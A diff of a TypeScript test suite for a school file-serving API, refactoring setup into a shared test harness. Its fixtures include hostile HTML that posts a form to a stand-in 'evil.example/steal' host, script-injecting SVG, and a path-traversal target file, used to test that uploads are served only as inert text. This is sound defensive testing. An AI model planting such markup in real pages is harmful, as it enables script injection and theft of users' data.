@@ -1,40 +1,35 @@
-import type { FastifyInstance, LightMyRequestResponse } from 'fastify';
+import type { LightMyRequestResponse } from 'fastify';
 import { request as httpRequest, type IncomingHttpHeaders } from 'node:http';
 import type { AddressInfo } from 'node:net';
 import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { adminHeaders } from './admin';
-import { buildServer } from './app';
-import { openDatabase, type Db } from './db';
 import { FILE_CSP } from './fileRules';
-import { reseed } from './seed/seedAll';
+import { serverPerTest } from './testing/harness';
 
-const PASSWORD = 'test-pass';
 const HOSTILE_HTML = '<!DOCTYPE html><form action="https://evil.example/steal" method="post"><input name="t"></form><script src="evil.js"></script><script>parent.document.title="owned"</script>';
 const HOSTILE_SVG = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>alert(2)</script><foreignObject><form action="https://evil.example/"></form></foreignObject></svg>';
 const PDF = '%PDF-1.4\n1 0 obj <<>> endobj\ntrailer <<>>\n%%EOF\n';
 
-let db: Db;
-let app: FastifyInstance;
-let filesDir: string;
-let outside: string;
 let dist: string;
+let filesDir: string;
 
 beforeAll(() => {
-  db = openDatabase(':memory:');
   dist = mkdtempSync(join(tmpdir(), 'dist-'));
   writeFileSync(join(dist, 'index.html'), '<!DOCTYPE html><title>app</title>');
   mkdirSync(join(dist, '_expo', 'static', 'js'), { recursive: true });
   writeFileSync(join(dist, '_expo', 'static', 'js', 'main.js'), 'console.log(1)');
 });
 
+afterAll(() => rmSync(dist, { recursive: true, force: true }));
+
+const server = serverPerTest({ tempFiles: 'served-files-' });
+
 beforeEach(async () => {
-  reseed(db, PASSWORD);
+  ({ filesDir } = await server.start({ distDir: dist }));
   // A file beside the files folder, which no address may reach.
-  outside = mkdtempSync(join(tmpdir(), 'served-files-'));
-  writeFileSync(join(outside, 'secret.html'), HOSTILE_HTML);
-  filesDir = join(outside, 'files');
+  writeFileSync(join(filesDir, '..', 'secret.html'), HOSTILE_HTML);
   const put = (path: string, content: string | Buffer) => {
     mkdirSync(join(filesDir, path, '..'), { recursive: true });
     writeFileSync(join(filesDir, path), content);
@@ -47,17 +42,9 @@ beforeEach(async () => {
   put('mail/fees & dues.pdf', PDF);
   put('mail/notes.txt', 'plain words');
   put('mail/marks.csv', 'a,b\n1,2\n');
-  app = await buildServer({ db, demoPassword: PASSWORD, distDir: dist, filesDir });
 });
 
-afterEach(async () => {
-  await app.close();
-  rmSync(outside, { recursive: true, force: true });
-});
-
-afterAll(() => rmSync(dist, { recursive: true, force: true }));
-
-const get = (url: string, headers: Record<string, string> = {}) => app.inject({ method: 'GET', url, headers });
+const get = (url: string, headers: Record<string, string> = {}) => server.get(url, undefined, headers);
 const disposition = (r: { headers: IncomingHttpHeaders | LightMyRequestResponse['headers'] }) => String(r.headers['content-disposition'] ?? '');
 
 interface RawAnswer {
@@ -68,6 +55,7 @@ interface RawAnswer {
 
 /** Over a socket, the path exactly as written (an injected request would resolve its dot segments first); no Host unless given. */
 async function raw(method: 'GET' | 'HEAD' | 'POST', path: string, headers: Record<string, string> = {}, body?: string): Promise<RawAnswer> {
+  const { app } = server;
   const address = (app.server.address() ?? (await app.listen({ port: 0, host: '127.0.0.1' }), app.server.address())) as AddressInfo;
   return new Promise((resolve, reject) => {
     const req = httpRequest({ host: '127.0.0.1', port: address.port, method, path, headers, setHost: false }, (res) => {
@@ -210,19 +198,17 @@ describe('uploads of pages and pictures that carry script', () => {
     ['helper.js', 'parent.document.title="owned"'],
     ['module.mjs', 'parent.document.title="owned"'],
   ])('%s is stored, listed as text and served only as text to save', async (fileName, content) => {
-    const login = await app.inject({ method: 'POST', url: '/api//mobile/login', payload: { username: 'teacher.rania', password: PASSWORD, lang: 'en', DeviceID: 'd' } });
-    const auth = { authorization: `Bearer ${login.json().Token as string}` };
-    const folders = await app.inject({
-      method: 'GET',
-      url: '/api/Mateials/GetSubjectFiles?TeacherID=2002&SemetserID=&EducationalYearID=8&SubjectID=3&GradeID=108&EducationalSystemID=1&GradeBranchID=1&StudentRegistrationID=0&SectionID=0',
-      headers: auth,
-    });
+    const token = await server.tokenFor('teacher.rania');
+    const folders = await server.get(
+      '/api/Mateials/GetSubjectFiles?TeacherID=2002&SemetserID=&EducationalYearID=8&SubjectID=3&GradeID=108&EducationalSystemID=1&GradeBranchID=1&StudentRegistrationID=0&SectionID=0',
+      token,
+    );
     const folderId = (folders.json() as { FolderID: number }[])[0].FolderID;
     const upload = multipart(fileName, content, folderId);
-    const sent = await app.inject({ method: 'POST', url: '/api//Default/UploadMaterialsFiles', headers: { ...auth, ...upload.headers }, payload: upload.payload });
+    const sent = await server.inject({ method: 'POST', url: '/api//Default/UploadMaterialsFiles', token, ...upload });
     expect(sent.statusCode).toBe(200);
 
-    const listing = await app.inject({ method: 'GET', url: `/api//Default/GetFiles?FolderID=${folderId}`, headers: auth });
+    const listing = await server.get(`/api//Default/GetFiles?FolderID=${folderId}`, token);
     const stored = (listing.json() as { files: { FilePath: string; MaterialTitle: string; MIMEType: string }[] }).files.find((f) => f.MaterialTitle === fileName);
     expect(stored?.MIMEType).toBe('text/plain');
     const segments = stored!.FilePath.split('/').map(encodeURIComponent);
@@ -290,7 +276,7 @@ describe('admin routes and the name the request was sent to', () => {
     const password = await raw('POST', '/__admin/password', headers, JSON.stringify({ username: 'parent.huda', password: 'changed-elsewhere' }));
     const push = await raw('POST', '/__admin/push', headers, JSON.stringify({ to: 'parent.huda', title: 't', body: 'b', navigation: 'inbox_view' }));
     expect([password.statusCode, push.statusCode]).toEqual([expected, expected]);
-    const signIn = await app.inject({ method: 'POST', url: '/api//mobile/login', payload: { username: 'parent.huda', password: PASSWORD, lang: 'en', DeviceID: 'd' } });
+    const signIn = await server.login('parent.huda');
     expect(signIn.statusCode).toBe(expected === 200 ? 401 : 200);
   });
 });
